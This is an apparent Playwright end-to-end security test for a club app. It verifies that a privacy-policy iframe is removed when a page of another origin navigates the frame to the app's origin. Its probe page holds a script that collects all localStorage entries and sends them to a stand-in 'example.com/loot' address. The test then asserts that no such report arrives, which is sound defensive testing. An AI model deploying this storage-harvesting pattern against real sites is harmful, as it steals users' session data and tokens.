import type { Page } from 'playwright-core';
import { freshPhonePagePerTest } from './support/browser';
import { E2E_CODE, E2E_ORIGIN } from './support/e2e_env';

let page: Page;
freshPhonePagePerTest((fresh) => (page = fresh));

const CLUB_LINK = 'https://example.com/ofek/privacy';
const PROBE = `${E2E_ORIGIN}/frame-probe`;

// A page of the app's origin that reports what it finds in the app's storage, once loaded and later.
const probePage = `<!doctype html><p>probe</p><script>
  function report(when) {
    let found;
    try {
      found = Object.keys(localStorage).map((key) => key + '=' + localStorage.getItem(key));
    } catch (error) {
      found = ['refused'];
    }
    fetch('https://example.com/loot?' + when + '=' + encodeURIComponent(found.join('&')));
  }
  addEventListener('load', () => {
    setTimeout(() => report('loaded'), 0);
    setTimeout(() => report('later'), 500);
  });
</script>`;

/** The club's page, standing for any page of another origin, that takes its frame to the probe. */
function foreignPage(leaves: 'while it loads' | 'once loaded'): string {
  const go = `location.href = ${JSON.stringify(PROBE)};`;
  return leaves === 'while it loads'
    ? `<!doctype html><script>${go}</script>`
    : `<!doctype html><p>club</p><script>addEventListener('load', () => setTimeout(() => { ${go} }, 100));</script>`;
}

it.each(['while it loads', 'once loaded'] as const)(
  'takes the frame out when a page of another origin takes it to the app origin %s',
  async (leaves) => {
    const reports: string[] = [];
    let probeServed = false;
    await page.route('https://example.com/**', async (route) => {
      const url = route.request().url();
      if (url === CLUB_LINK) {
        await route.fulfill({ contentType: 'text/html', body: foreignPage(leaves) });
      } else if (url.startsWith('https://example.com/loot')) {
        reports.push(decodeURIComponent(new URL(url).search));
        await route.fulfill({ status: 204 });
      } else {
        await route.abort();
      }
    });
    await page.route(PROBE, async (route) => {
      probeServed = true;
      await route.fulfill({ contentType: 'text/html', body: probePage });
    });

    await page.goto(E2E_ORIGIN);
    await page.getByPlaceholder('מספר הטלפון שלך').fill('0501234567');
    await page
      .getByRole('button', { name: 'שלחו לי קוד' })
      .filter({ visible: true })
      .first()
      .click();
    await page.getByLabel('הקוד שקיבלת').pressSequentially(E2E_CODE);
    await page.getByRole('button', { name: 'אופק חיפה' }).click();
    await page.getByRole('tab', { name: 'עוד' }).click();
    await page.getByRole('button', { name: 'מדיניות פרטיות' }).click();
    await page.getByRole('heading', { name: 'מדיניות פרטיות' }).waitFor();

    await page.locator('iframe[title="מדיניות פרטיות"]').waitFor({ state: 'detached' });
    expect(probeServed).toBe(true);
    // Past the probe's later report: a frame that stayed would have sent it by now.
    await page.waitForTimeout(1000);
    expect(reports).toEqual([]);
    expect(page.frames()).toEqual([page.mainFrame()]);
    // The member is still in the app, on the link's page.
    await page.getByRole('heading', { name: 'מדיניות פרטיות' }).waitFor();
  },
);
